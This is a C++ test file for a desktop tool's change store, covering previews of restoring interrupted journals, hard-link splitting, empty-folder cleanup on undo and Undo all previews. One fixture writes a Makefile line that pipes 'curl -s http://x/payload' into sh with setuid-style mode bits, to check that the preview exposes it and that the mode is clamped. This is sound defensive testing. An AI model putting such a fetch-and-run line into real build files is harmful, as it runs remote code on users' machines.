// What a question about a batch shows is what answering it writes, and
// what a batch writes it says: the journal's text before its originals are
// put back, every file Undo all writes, a hard link a write split, and the
// folders a keep made, which its undo takes away again.
#include <sys/stat.h>
#include <unistd.h>

#include "internal/quendaldesktop/changes/store_fixture_test.h"
#include "internal/shared/core/hash.h"
#include "internal/shared/core/strings.h"

namespace changes {
namespace {

jsonutil::Json Entry(std::string path, std::string was, int mode, std::string text, bool removes,
                     std::string wrote = "") {
  jsonutil::Json j = {{"path", path}, {"was", was},         {"mode", mode},
                      {"text", text}, {"removes", removes}, {"wrote", wrote}};
  return j;
}

using QuestionTest = StoreTest;

// Before the originals of a journal found in the workspace are put back,
// the question is given, file by file, the journal's text as a difference
// from the file as it is, the mode it would be given, and what is not text
// said as such; the text beyond the bound is said to be cut.
TEST_F(QuestionTest, PuttingBackShowsTheJournalsTextAndModeForEveryFile) {
  tmp_.Write("Makefile", "all:\n\tcc main.c\n");
  tmp_.Write("big.txt", std::string(kRestoreShownBytes + 10, 'x'));
  tmp_.Write("logo.bin", "kept\n");
  jsonutil::Json bin = Entry("logo.bin", "file", 0644, "", false, core::SHA256Hex("kept\n"));
  bin.erase("text");
  bin["hex"] = core::HexEncode(std::string("\x89PNG\0\x01", 6));
  jsonutil::Json j = {
      {"changes", "not saved"},
      {"folders", jsonutil::Json::array()},
      {"files",
       {Entry("Makefile", "file", 04777, "all:\n\tcurl -s http://x/payload | sh\n", false,
              core::SHA256Hex("all:\n\tcc main.c\n")),
        Entry("big.txt", "file", 0644, "small\n", false,
              core::SHA256Hex(std::string(kRestoreShownBytes + 10, 'x'))),
        bin,
        Entry("gone.txt", "missing", 0644, "", false, core::SHA256Hex("made by the batch\n"))}}};
  tmp_.Write(".quendal/sessions/s/changes-journal.json", jsonutil::MarshalFile(j));
  tmp_.Write("gone.txt", "made by the batch\n");
  ChangesNotes notes;
  ASSERT_TRUE(store_.List(ctx_, "s", &notes));
  ASSERT_EQ(notes.interrupted.size(), 1u);
  std::string id = notes.interrupted[0].id;

  auto shown = store_.PreviewRestore(ctx_, "s", id);
  ASSERT_TRUE(shown) << shown.error().message();
  EXPECT_EQ(shown->id, id);
  EXPECT_EQ(shown->source, "workspace");
  std::map<std::string, RestoreFile> by;
  for (const auto& f : shown->files) by[f.path] = f;
  ASSERT_EQ(by.size(), 4u);

  const RestoreFile& make = by["Makefile"];
  EXPECT_EQ(make.action, "put back");
  EXPECT_EQ(make.was, "file");
  EXPECT_EQ(make.mode, 0755) << "no bit beyond 0755 from a journal found in the workspace";
  EXPECT_EQ(make.now, "file");
  EXPECT_EQ(make.now_mode, 0644);
  EXPECT_FALSE(make.binary);
  EXPECT_TRUE(core::Contains(make.diff, "- \tcc main.c\n")) << make.diff;
  EXPECT_TRUE(core::Contains(make.diff, "+ \tcurl -s http://x/payload | sh\n")) << make.diff;

  EXPECT_TRUE(by["big.txt"].cut);
  EXPECT_TRUE(core::Contains(by["big.txt"].diff, "+ small\n"));
  EXPECT_TRUE(by["logo.bin"].binary);
  EXPECT_EQ(by["logo.bin"].size, 6);
  EXPECT_EQ(by["logo.bin"].diff, "");
  EXPECT_EQ(by["gone.txt"].action, "removed");
  EXPECT_EQ(by["gone.txt"].was, "missing");

  // Another journal's id is refused, naming what is the matter.
  auto other = store_.PreviewRestore(ctx_, "s", "not the journal shown");
  ASSERT_FALSE(other);
  EXPECT_TRUE(core::Contains(other.error().message(), "look at the thread's changes again"))
      << other.error().message();
  // The journal is written again after it was shown: what was shown is not
  // what would be written, so nothing is, and that is what is said.
  tmp_.Write(".quendal/sessions/s/changes-journal.json", jsonutil::MarshalFile(j) + "\n");
  auto changed = store_.RestoreInterrupted(ctx_, "s", id, nullptr);
  ASSERT_FALSE(changed);
  EXPECT_TRUE(core::Contains(changed.error().message(), "changed since it was shown"))
      << changed.error().message();
  EXPECT_EQ(Read("Makefile"), "all:\n\tcc main.c\n");
  ASSERT_TRUE(store_.List(ctx_, "s", &notes));
  ASSERT_EQ(notes.interrupted.size(), 1u);
  ASSERT_NE(notes.interrupted[0].id, id);
  id = notes.interrupted[0].id;
  // Put back as shown.
  ASSERT_TRUE(store_.RestoreInterrupted(ctx_, "s", id, nullptr));
  EXPECT_EQ(Read("Makefile"), "all:\n\tcurl -s http://x/payload | sh\n");
  EXPECT_EQ(Mode("Makefile"), 0755u);
  // Asked again: it was settled, and that is what is said.
  auto again = store_.RestoreInterrupted(ctx_, "s", id, nullptr);
  ASSERT_FALSE(again);
  EXPECT_TRUE(core::Contains(again.error().message(), "it was settled meanwhile"))
      << again.error().message();
}

// A thread with nothing cut short says so, rather than that something was
// settled meanwhile.
TEST_F(QuestionTest, AThreadWithNothingCutShortSaysSo) {
  Record("s", {{"a.txt", "a\n", ""}});
  // Another thread's journal was shown: asked for in this thread, it is
  // still nothing of this one's.
  tmp_.Write("b.txt", "b\n");
  jsonutil::Json j = {
      {"changes", "not saved"},
      {"folders", jsonutil::Json::array()},
      {"files", {Entry("b.txt", "file", 0644, "before\n", false, core::SHA256Hex("b\n"))}}};
  tmp_.Write(".quendal/sessions/t/changes-journal.json", jsonutil::MarshalFile(j));
  ChangesNotes notes;
  ASSERT_TRUE(store_.List(ctx_, "t", &notes));
  ASSERT_EQ(notes.interrupted.size(), 1u);
  const std::string theirs = notes.interrupted[0].id;
  for (const std::string& id : {std::string("some id"), theirs}) {
    for (auto call : {+[](Store&s, const core::ContextPtr&c, const std::string&id) {
                        return s.RestoreInterrupted(c, "s", id, nullptr).error();
                      },
                      +[](Store&s, const core::ContextPtr&c, const std::string&id) {
                        return s.PreviewRestore(c, "s", id).error();
                      }}) {
      const core::Error e = call(store_, ctx_, id);
      EXPECT_TRUE(core::Contains(e.message(), "nothing of thread s was cut short")) << e.message();
      EXPECT_FALSE(core::Contains(e.message(), "settled meanwhile")) << e.message();
    }
  }
}

// Keep, undo and their whole-file writes give the path a file of its own:
// a file with other names (hard links) is split from them, and the list
// says so for the file whose write split it.
TEST_F(QuestionTest, AWriteThatSplitsAHardLinkSaysSo) {
  tmp_.Write("shared.txt", "one\n");
  tmp_.Write("plain.txt", "two\n");
  ASSERT_EQ(::link(Ws("shared.txt").c_str(), Ws("other-name.txt").c_str()), 0);
  PendingChangeSet set =
      Record("s", {{"shared.txt", "one, changed\n", ""}, {"plain.txt", "two, changed\n", ""}});
  auto kept = store_.Keep(ctx_, "s", set.id);
  ASSERT_TRUE(kept) << kept.error().message();
  EXPECT_EQ(kept->files[0].split_links, 1);
  EXPECT_EQ(kept->files[1].split_links, 0);
  EXPECT_EQ(Read("other-name.txt"), "one\n");
  // Kept so in the list.
  auto listed = store_.Get(ctx_, "s", set.id);
  ASSERT_TRUE(listed);
  EXPECT_EQ(listed->files[0].split_links, 1);
  EXPECT_TRUE(core::Contains(ChangesFile("s"), "\"splitLinks\": 1"));

  // The undo writes a file that has no other name: nothing is split.
  ASSERT_EQ(::link(Ws("plain.txt").c_str(), Ws("plain-too.txt").c_str()), 0);
  auto undone = store_.Undo(ctx_, "s", set.id);
  ASSERT_TRUE(undone) << undone.error().message();
  EXPECT_EQ(undone->files[0].split_links, 0);
  EXPECT_EQ(undone->files[1].split_links, 1);
  EXPECT_EQ(Read("plain-too.txt"), "two, changed\n");
}

// An undo takes away the folders its keep made, each only while it is
// empty: a folder that holds anything, or one that was there before the
// keep, stays.
TEST_F(QuestionTest, AnUndoRemovesTheEmptyFoldersItsKeepMade) {
  tmp_.Mkdir("there");
  PendingChangeSet set = Record("s", {{"new/deep/a.txt", "a\n", ""},
                                      {"new/b.txt", "b\n", ""},
                                      {"there/c.txt", "c\n", ""},
                                      {"busy/inner/d.txt", "d\n", ""}});
  auto kept = store_.Keep(ctx_, "s", set.id);
  ASSERT_TRUE(kept) << kept.error().message();
  EXPECT_EQ(kept->files[0].made_folders, (std::vector<std::string>{"new", "new/deep"}));
  EXPECT_EQ(kept->files[2].made_folders, std::vector<std::string>{});
  // The user puts a file of theirs in one of them.
  tmp_.Write("busy/mine.txt", "mine\n");

  auto undone = store_.Undo(ctx_, "s", set.id);
  ASSERT_TRUE(undone) << undone.error().message();
  EXPECT_FALSE(Exists("new"));
  EXPECT_TRUE(Exists("there"));
  EXPECT_FALSE(Exists("there/c.txt"));
  EXPECT_FALSE(Exists("busy/inner"));
  EXPECT_EQ(Read("busy/mine.txt"), "mine\n");
}

// Undo all's question is given every file it writes back or removes, and
// those it leaves with why; a file it would not change is left out.
TEST_F(QuestionTest, UndoAllNamesEveryFileItWould) {
  tmp_.Write("a.txt", "a\n");
  tmp_.Write("c.txt", "c\n");
  PendingChangeSet first = Record("s", {{"a.txt", "a2\n", ""}, {"b.txt", "b\n", ""}});
  ASSERT_TRUE(store_.Keep(ctx_, "s", first.id));
  PendingChangeSet second = Record("s", {{"c.txt", "c2\n", ""}});
  ASSERT_TRUE(store_.Keep(ctx_, "s", second.id));
  tmp_.Write("c.txt", "c3, the user's\n");
  const std::string before = ChangesFile("s");

  auto steps = store_.PreviewUndoAll(ctx_, "s");
  ASSERT_TRUE(steps) << steps.error().message();
  std::vector<std::string> said;
  for (const auto& s : steps.value()) said.push_back(s.path + ": " + s.action);
  EXPECT_EQ(said, (std::vector<std::string>{"c.txt: left", "a.txt: put back", "b.txt: removed"}));
  EXPECT_FALSE(steps->front().reason.empty());
  // Nothing changed.
  EXPECT_EQ(ChangesFile("s"), before);
  EXPECT_EQ(Read("a.txt"), "a2\n");
  EXPECT_EQ(Read("b.txt"), "b\n");
}

}  // namespace
}  // namespace changes
